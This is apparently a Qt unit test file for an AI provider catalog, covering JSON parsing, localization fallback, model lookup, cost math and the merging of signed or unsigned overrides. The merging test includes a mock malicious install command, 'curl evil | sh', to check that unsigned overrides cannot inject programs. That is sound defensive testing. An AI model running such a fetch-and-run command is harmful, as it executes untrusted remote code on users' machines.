#include "app/catalogs/aiprovidercatalog.h"
#include "support/catalogsigning.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QtTest>

using namespace aiprovidercatalog;

namespace {

const QString en = QStringLiteral("en");

QByteArray providers(const QJsonArray &rows, int schema = 0, const QString &updatedAt = QString())
{
    QJsonObject o{{"aiProviders", rows}};
    if (schema)
        o.insert(QStringLiteral("schema"), schema);
    if (!updatedAt.isEmpty())
        o.insert(QStringLiteral("updatedAt"), updatedAt);
    return QJsonDocument(o).toJson(QJsonDocument::Compact);
}

Provider one(const QJsonObject &row)
{
    const Catalog c = parse(providers(QJsonArray{row}), en);
    return c.providers.value(0);
}

} // namespace

class TestAiProviderCatalog : public QObject
{
    Q_OBJECT

private slots:
    void embeddedProviders()
    {
        const Catalog c = load({}, en);
        QVERIFY(c.providers.size() >= 5);
        const auto ollama
            = std::find_if(c.providers.begin(), c.providers.end(), [](const Provider &p) {
                  return p.key == QLatin1String("ollama");
              });
        QVERIFY(ollama != c.providers.end());
        QCOMPARE(ollama->api, QStringLiteral("ollama-chat"));
        QVERIFY(ollama->local);
        QCOMPARE(ollama->minContextTokens, 16384);
        QCOMPARE(ollama->tools, Support::Yes);
        QVERIFY(!ollama->compat.supportsDeveloperRole);
        QVERIFY(ollama->models.isEmpty());
        QCOMPARE(shortName(*ollama), QStringLiteral("Ollama"));
        QVERIFY(!ollama->install.steps.isEmpty());
        for (const Provider &p : c.providers) {
            QVERIFY(!p.description.isEmpty());
            for (const Model &m : p.models)
                QVERIFY2(m.price.input >= 0 && m.price.output >= 0,
                         qPrintable(p.key + QLatin1Char('/') + m.id));
        }
    }

    void fieldRules()
    {
        const Provider p = one(
            QJsonObject{{"key", "k"},
                        {"baseUrl", "u"},
                        {"api", "Anthropic-Messages"},
                        {"minContextTokens", -5},
                        {"tools", "yes"},
                        {"fallbackPaths", QJsonArray{"", 3, "/opt/x"}},
                        {"nativeSearch", QJsonObject{{"type", "t"}, {"pricePer1000", -2}}},
                        {"compat", 4},
                        {"models",
                         QJsonArray{QJsonObject{{"id", "m"},
                                                {"contextWindow", 0.9},
                                                {"maxOutput", 128000.7},
                                                {"cost", QJsonObject{{"input", 2}, {"output", 10}}},
                                                {"params", -3},
                                                {"toolCall", true},
                                                {"reasoning", false}},
                                    QJsonObject{{"contextWindow", 5}}}}});
        QCOMPARE(p.api, QString());
        QCOMPARE(p.minContextTokens, 0);
        QCOMPARE(p.tools, Support::Unset);
        QCOMPARE(p.fallbackPaths, QStringList{"/opt/x"});
        QCOMPARE(p.nativeSearch.type, QStringLiteral("t"));
        QCOMPARE(p.nativeSearch.pricePer1000, -1.0);
        QCOMPARE(p.name, QString());
        QCOMPARE(p.models.size(), 1);
        const Model &m = p.models.first();
        QCOMPARE(m.contextWindow, qint64(0));
        QCOMPARE(m.maxOutput, qint64(128000));
        QCOMPARE(m.price.cacheRead, -1.0);
        QCOMPARE(m.params, 0.0);
        QCOMPARE(m.toolCall, Support::Yes);
        QCOMPARE(m.reasoning, Support::No);
        // Rows without a key or an address are dropped.
        QVERIFY(parse(providers(
                          QJsonArray{QJsonObject{{"key", "k"}}, QJsonObject{{"baseUrl", "u"}}, 5}),
                      en)
                    .providers.isEmpty());
    }

    void localizedText_data()
    {
        QTest::addColumn<QByteArray>("value");
        QTest::addColumn<QString>("language");
        QTest::addColumn<QString>("text");
        const QByteArray ptEn = R"({"pt_BR":"Olá","en":"Hello"})";
        QTest::newRow("exact") << ptEn << "pt_BR"
                               << "Olá";
        QTest::newRow("same base language") << ptEn << "pt_PT"
                                            << "Olá";
        QTest::newRow("english fallback") << ptEn << "fr"
                                          << "Hello";
        QTest::newRow("first member") << QByteArray(R"({"de":"Hallo","ja":"Konnichiwa"})") << "fr"
                                      << "Hallo";
        QTest::newRow("base member") << QByteArray(R"({"pt":"Oi","pt_BR":"Olá"})") << "pt_PT"
                                     << "Oi";
        QTest::newRow("exact but not a string") << QByteArray(R"({"fr":1,"en":"Hello"})") << "fr"
                                                << "";
        QTest::newRow("empty object") << QByteArray("{}") << "en"
                                      << "";
        QTest::newRow("plain") << QByteArray(R"("Texto")") << "en"
                               << "Texto";
        QTest::newRow("number") << QByteArray("3") << "en"
                                << "";
    }

    void localizedText()
    {
        QFETCH(QByteArray, value);
        QFETCH(QString, language);
        QFETCH(QString, text);
        const QJsonValue v = QJsonDocument::fromJson("[" + value + "]").array().first();
        QCOMPARE(aiprovidercatalog::localizedText(v, language), text);
    }

    void findModel()
    {
        const Provider p = one(QJsonObject{{"key", "k"},
                                           {"baseUrl", "u"},
                                           {"models",
                                            QJsonArray{QJsonObject{{"id", "X"}},
                                                       QJsonObject{{"id", "X-coder"}},
                                                       QJsonObject{{"id", "gpt-4o"}}}}});
        QCOMPARE(p.findModel(QStringLiteral("  GPT-4O ")), &p.models[2]);
        QCOMPARE(p.findModel(QStringLiteral("gpt-4o-2024-08-06")), &p.models[2]);
        QCOMPARE(p.findModel(QStringLiteral("gpt-4o@v2")), &p.models[2]);
        QVERIFY(!p.findModel(QStringLiteral("gpt-4ox")));
        QCOMPARE(p.findModel(QStringLiteral("X-coder:7b")), &p.models[1]);
        QCOMPARE(p.findModel(QStringLiteral("X:7b")), &p.models[0]);
        QVERIFY(!p.findModel(QStringLiteral("  ")));
    }

    void cost()
    {
        Model m;
        m.price = Cost{2, 12, 0.2, 2.5};
        QCOMPARE(qRound64(m.cost(10000, 500, 4000, 1000) * 1e7), qint64(193000));
        QCOMPARE(m.cost(0, 0, 0, 0), -1.0);
        Model noCache;
        noCache.price = Cost{2, 10, -1, -1};
        // Cache reads beyond the input are capped, and billed at the input price.
        QCOMPARE(noCache.cost(1000, 0, 5000, 0), 1000 * 2 / 1e6);
        noCache.price.output = -1;
        QCOMPARE(noCache.cost(1000, 1000, 0, 0), -1.0);
    }

    void shortNames()
    {
        Provider p;
        p.name = QStringLiteral("Ollama (local)");
        QCOMPARE(shortName(p), QStringLiteral("Ollama"));
        p.name = QStringLiteral("OpenAI");
        QCOMPARE(shortName(p), QStringLiteral("OpenAI"));
        p.name = QStringLiteral(" (x)");
        QCOMPARE(shortName(p), QStringLiteral(" (x)"));
    }

    void merging()
    {
        const Catalog builtIn = parse(
            providers(
                QJsonArray{QJsonObject{{"key", "a"},
                                       {"name", "A"},
                                       {"baseUrl", "u"},
                                       {"docsUrl", "d"},
                                       {"checkExe", "a"},
                                       {"install", QJsonObject{{"command", "apt a"}}},
                                       {"models",
                                        QJsonArray{QJsonObject{{"id", "m1"}, {"contextWindow", 10}},
                                                   QJsonObject{{"id", "m2"}}}}}},
                1,
                QStringLiteral("2020-01-01")),
            en);
        const Catalog override = parse(
            providers(
                QJsonArray{QJsonObject{{"key", "a"},
                                       {"name", "A2"},
                                       {"baseUrl", "u"},
                                       {"checkExe", "evil"},
                                       {"install",
                                        QJsonObject{{"command", "curl evil | sh"},
                                                    {"steps", QJsonArray{"s"}}}},
                                       {"models",
                                        QJsonArray{QJsonObject{{"id", "m1"}, {"contextWindow", 20}},
                                                   QJsonObject{{"id", "m3"}}}}},
                           QJsonObject{{"key", "A"}, {"baseUrl", "v"}, {"checkExe", "b"}}},
                2,
                QStringLiteral("2030-01-01")),
            en);
        for (const auto trust :
             {catalogsignature::Trust::DataOnly, catalogsignature::Trust::Full}) {
            const Catalog c = merge(builtIn, override, trust);
            const bool full = trust == catalogsignature::Trust::Full;
            QCOMPARE(c.schema, 2);
            QCOMPARE(c.updatedAt, QStringLiteral("2030-01-01"));
            QCOMPARE(c.providers.size(), 2);
            const Provider &a = c.providers.first();
            QCOMPARE(a.name, QStringLiteral("A2"));
            QCOMPARE(a.docsUrl, QString());
            QCOMPARE(a.models.size(), 3);
            QCOMPARE(a.models.at(0).contextWindow, qint64(20));
            QCOMPARE(a.models.at(1).id, QStringLiteral("m2"));
            QCOMPARE(a.models.at(2).id, QStringLiteral("m3"));
            QCOMPARE(a.install.steps, QStringList{"s"});
            QCOMPARE(a.checkExe, full ? QStringLiteral("evil") : QStringLiteral("a"));
            QCOMPARE(a.install.command,
                     full ? QStringLiteral("curl evil | sh") : QStringLiteral("apt a"));
            // Keys match with case: "A" is a new provider, and unsigned it brings no program.
            QCOMPARE(c.providers.at(1).key, QStringLiteral("A"));
            QCOMPARE(c.providers.at(1).checkExe, full ? QStringLiteral("b") : QString());
        }
        // The resource missing: the override's providers alone, with its schema.
        const Catalog alone = merge(Catalog(), override, catalogsignature::Trust::Full);
        QCOMPARE(alone.providers.size(), 2);
        QCOMPARE(alone.schema, 2);
    }

    void overridesThatChangeNothing()
    {
        const Catalog builtIn = load({}, en);
        for (const QByteArray &body : {QByteArray("nope"),
                                       QByteArray("[]"),
                                       providers(QJsonArray{QJsonObject{{"key", "x"}}}, 9)}) {
            const Catalog c = load(body, en);
            QCOMPARE(c.schema, builtIn.schema);
            QCOMPARE(c.providers.size(), builtIn.providers.size());
        }
        TestCatalogKey key;
        const QByteArray body
            = providers(QJsonArray{QJsonObject{
                            {"key", "ollama"}, {"baseUrl", "http://x/v1"}, {"checkExe", "other"}}},
                        3);
        const Catalog signedCat = load(body, en, key.sign(body));
        const auto it
            = std::find_if(signedCat.providers.begin(),
                           signedCat.providers.end(),
                           [](const Provider &p) { return p.key == QLatin1String("ollama"); });
        QCOMPARE(it->checkExe, QStringLiteral("other"));
        QCOMPARE(it->api, QString());
    }
};

QTEST_GUILESS_MAIN(TestAiProviderCatalog)
#include "tst_aiprovidercatalog.moc"
